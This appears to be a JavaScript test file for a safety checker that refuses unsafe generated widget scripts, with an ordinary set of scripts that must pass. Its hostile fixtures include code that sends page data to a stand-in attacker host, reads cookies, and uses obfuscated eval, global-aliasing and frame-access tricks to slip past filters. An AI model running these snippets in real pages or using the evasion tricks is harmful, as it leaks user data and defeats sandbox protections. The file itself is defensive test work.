// The safety check of invented widget scripts, read from the parsed script.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { scriptFaults, scriptRefusal, widgetRefusal } from '../../../src/lib/playgrounds/scriptCheck.js';
import { all, buildInstance } from '../../../src/lib/playgrounds/index.js';

const HEAD = "var root=document.getElementById('pg-x');if(!root)return;\n";

const HOSTILE = [
  ['fetch', "fetch('https://evil.example/?d='+document.title);", 'network'],
  ['XMLHttpRequest', 'var x=new XMLHttpRequest();x.open("GET","/steal");x.send();', 'network'],
  ['WebSocket', 'var s=new WebSocket(location.origin.replace("http","ws"));', 'network'],
  ['EventSource', 'new EventSource("/feed");', 'network'],
  ['sendBeacon', 'navigator.sendBeacon("/log", "x");', 'network'],
  ['window.navigator.sendBeacon', 'window.navigator.sendBeacon("/log", "x");', 'network'],
  ['an image pixel', 'var i=document.createElement("img");i.src="/p?"+document.title;', 'network'],
  ['a remote address in markup', 'root.innerHTML="<img src=\'https://evil.example/p.gif\'>";', 'network'],
  ['a script element', 'root.appendChild(document.createElement("script"));', 'markup'],
  ['an iframe in markup', 'root.innerHTML="<iframe srcdoc=x></iframe>";', 'markup'],
  ['import()', 'import("/x.js").then(function(m){m.go();});', 'network'],
  ['localStorage', 'localStorage.setItem("k", "v");', 'storage'],
  ['sessionStorage', 'var v=sessionStorage.getItem("k");', 'storage'],
  ['indexedDB', 'indexedDB.open("db");', 'storage'],
  ['window.localStorage', 'window.localStorage.k = 1;', 'storage'],
  ['document.cookie', 'root.textContent=document.cookie;', 'cookies'],
  ['cookie by a literal key', 'var c=document["cookie"];', 'cookies'],
  ['window.parent', 'window.parent.document.body.remove();', 'frames'],
  ['top', 'top.location.href="https://evil.example";', 'frames'],
  ['window.opener', 'if(window.opener){window.opener.focus();}', 'frames'],
  ['frames', 'var f=window.frames[0];', 'frames'],
  ['postMessage', 'postMessage("hi","*");', 'frames'],
  ['parent.postMessage', 'parent.postMessage("hi","*");', 'frames'],
  ['eval', 'eval("1+1");', 'code'],
  ['indirect eval', '(0, eval)("1+1");', 'code'],
  ['Function', 'var f=new Function("return 1");', 'code'],
  ['Function through a constructor', 'var F=[].constructor.constructor;F("return this")();', 'code'],
  ['setTimeout with a string', 'setTimeout("alert(1)", 10);', 'code'],
  ['setInterval with a built string', 'setInterval("go" + "()", 10);', 'code'],
  ['window.setTimeout with a template', 'window.setTimeout(`x()`, 10);', 'code'],
  ['computed fetch on window', "window['fe'+'tch']('/x');", 'global'],
  ['computed key on self', 'self[["fe","tch"].join("")]("/x");', 'global'],
  ['ownerDocument', 'var d=root.ownerDocument;', 'global'],
  ['aliasing window', 'var w = window; w.fetch("/x");', 'global'],
  ['aliasing globalThis', 'var g = globalThis; g.localStorage.x = 1;', 'global'],
  ['window passed on', '(function(w){ w.fetch("/x"); })(window);', 'global'],
  ['a top-level this', 'var g=this; g.fetch("/x");', 'global'],
  ['defaultView', 'var w=document.defaultView;', 'global'],
  ['cookie through a prototype', 'var d=Object.getOwnPropertyDescriptor(Document.prototype, "cookie");d.get.call(document);', 'global'],
  ['cookie through reflection', 'var p=Object.getPrototypeOf(Object.getPrototypeOf(document));', 'code'],
  ['Reflect', 'var c=Reflect.get(document, "coo" + "kie");', 'code'],
  ['a name put together from pieces', 'var k="coo"+"kie";var v=root.parentNode.parentNode[k];', 'cookies'],
  ['a name held in text', 'var k="localStorage";var s=this[k];', 'storage'],
  ['a with statement', 'with (window) { fetch("/x"); }', 'code'],
  ['document.write', 'document.write("<p>x</p>");', 'markup'],
  ['a global fetch under a sibling block\'s local name', 'function a(){ var fetch = 1; return fetch; } fetch("/x");', 'network'],
];

test('hostile scripts are refused, each for its reason', () => {
  for (const [name, body, rule] of HOSTILE) {
    const faults = scriptFaults(HEAD + body);
    assert.ok(faults.some((f) => f.rule === rule), name + ': ' + JSON.stringify(faults));
    assert.ok(faults.every((f) => f.line >= 1 && f.message.includes('line ' + f.line)), name);
    const err = scriptRefusal(HEAD + body);
    assert.equal(err.status, 422, name);
    assert.equal(err.code, 'PG_UNSAFE', name);
    assert.match(err.message, /^This widget was not accepted: it .+ — try again, or describe it without those\.$/, name);
    assert.ok(err.message.length <= 400, name + ': the message fits the detail line');
  }
});

const ORDINARY = [
  ['slider and readout', "var s=root.querySelector('input');var out=root.querySelector('.pg-readout');\n"
    + "s.addEventListener('input',function(){out.textContent=s.value+' %';});"],
  ['animation frames, reduced motion and timers', "var reduced=window.matchMedia&&window.matchMedia('(prefers-reduced-motion: reduce)').matches;\n"
    + 'var t=0;function tick(){t++;if(!reduced)window.requestAnimationFrame(tick);}tick();setTimeout(tick,100);setInterval(function(){t=0;},1000);'],
  ['local names that shadow globals', 'var top=root.getBoundingClientRect().top;var name="x";var parent=root.parentNode;'
    + 'function open(){root.classList.add("open");}open();var location={x:1};location.x=2;'],
  ['svg built by namespace', "var svg=document.createElementNS('http://www.w3.org/2000/svg','svg');var p=document.createElementNS('http://www.w3.org/2000/svg','path');"
    + "p.setAttribute('d','M0 0L10 10');svg.appendChild(p);root.appendChild(svg);"],
  ['canvas, audio and the clipboard', "var c=root.querySelector('canvas').getContext('2d');c.fillRect(0,0,4,4);"
    + 'var A=window.AudioContext||window.webkitAudioContext;if(A){var ctx=new A();ctx.createOscillator();}'
    + "navigator.clipboard.writeText('copied');var lang=navigator.language;"],
  ['conditional class toggles and data keys', "var b=root.querySelector('button');var on=false;b.classList[on?'add':'remove']('is-on');"
    + "var CONFIG={a:1};for(var k in CONFIG){b.dataset[k]=CONFIG[k];}var arr=[1,2];arr[arr.length-1]=3;"],
  ['the document watched and asked', "var mo=new MutationObserver(function(){});mo.observe(document,{childList:true});if(!document.contains(root))mo.disconnect();"],
  ['in-page addresses', "var a=root.querySelector('a');a.href='#step-2';var img=root.querySelector('img');img.src=root.querySelector('canvas').toDataURL();img.src='data:image/png;base64,iVBO';"],
  ['handlers using this', "root.querySelectorAll('li').forEach(function(li){li.addEventListener('click',function(){this.classList.toggle('on');var self=this;self.blur();});});"],
  ['modern syntax', 'const xs=[1,2,3].map((x)=>x*2);let {a=1,...rest}={b:2};class Dot{move(){return this.x;}}for(const x of xs){}'],
];

test('ordinary widget scripts pass', () => {
  for (const [name, body] of ORDINARY) {
    assert.deepEqual(scriptFaults(HEAD + body), [], name);
    assert.equal(scriptRefusal(HEAD + body), null, name);
  }
});

test('every family\'s built script passes, the formula families too: their formulas are read, never compiled', () => {
  const refused = {};
  for (const f of all()) {
    for (const p of f.presets) {
      const faults = scriptFaults(buildInstance(f.id, p.params).js);
      if (faults.length) refused[f.id] = [...new Set(faults.map((x) => x.rule + ' ' + x.what))];
    }
  }
  assert.deepEqual(refused, {});
});

test('a script that does not parse answers one syntax fault and no refusal', () => {
  const faults = scriptFaults(HEAD + 'var = 3;');
  assert.equal(faults.length, 1);
  assert.equal(faults[0].rule, 'syntax');
  assert.equal(faults[0].line, 2);
  assert.equal(scriptRefusal(HEAD + 'var = 3;'), null);
});

test('markup and styles that load or run something are refused; ordinary ones pass', () => {
  const js = HEAD;
  const cases = [
    [{ html: '<div><script>alert(1)</script></div>' }, 'markup'],
    [{ html: '<div><iframe src="/x"></iframe></div>' }, 'frames'],
    [{ html: '<img src="x" onerror="fetch(1)">' }, 'code'],
    [{ html: '<a href="javascript:alert(1)">x</a>' }, 'code'],
    [{ html: '<img src="https://evil.example/p.gif">' }, 'network'],
    [{ css: '@import "https://evil.example/a.css";' }, 'network'],
    [{ css: '#pg-x{background:url(/track.gif)}' }, 'network'],
  ];
  for (const [parts, rule] of cases) {
    const err = widgetRefusal({ js, ...parts });
    assert.ok(err && err.faults.some((f) => f.rule === rule), JSON.stringify(parts));
  }
  const ok = { js, html: '<div class="pg-stage"><svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><path d="M0 0"/></svg><label><b>3</b><input type="range"></label></div>',
    css: '#pg-x .pg-stage{background:url(data:image/png;base64,iVBO);color:var(--ink,#e9eef8)}\n@media (prefers-reduced-motion: reduce){#pg-x *{animation:none}}' };
  assert.equal(widgetRefusal(ok), null);
});
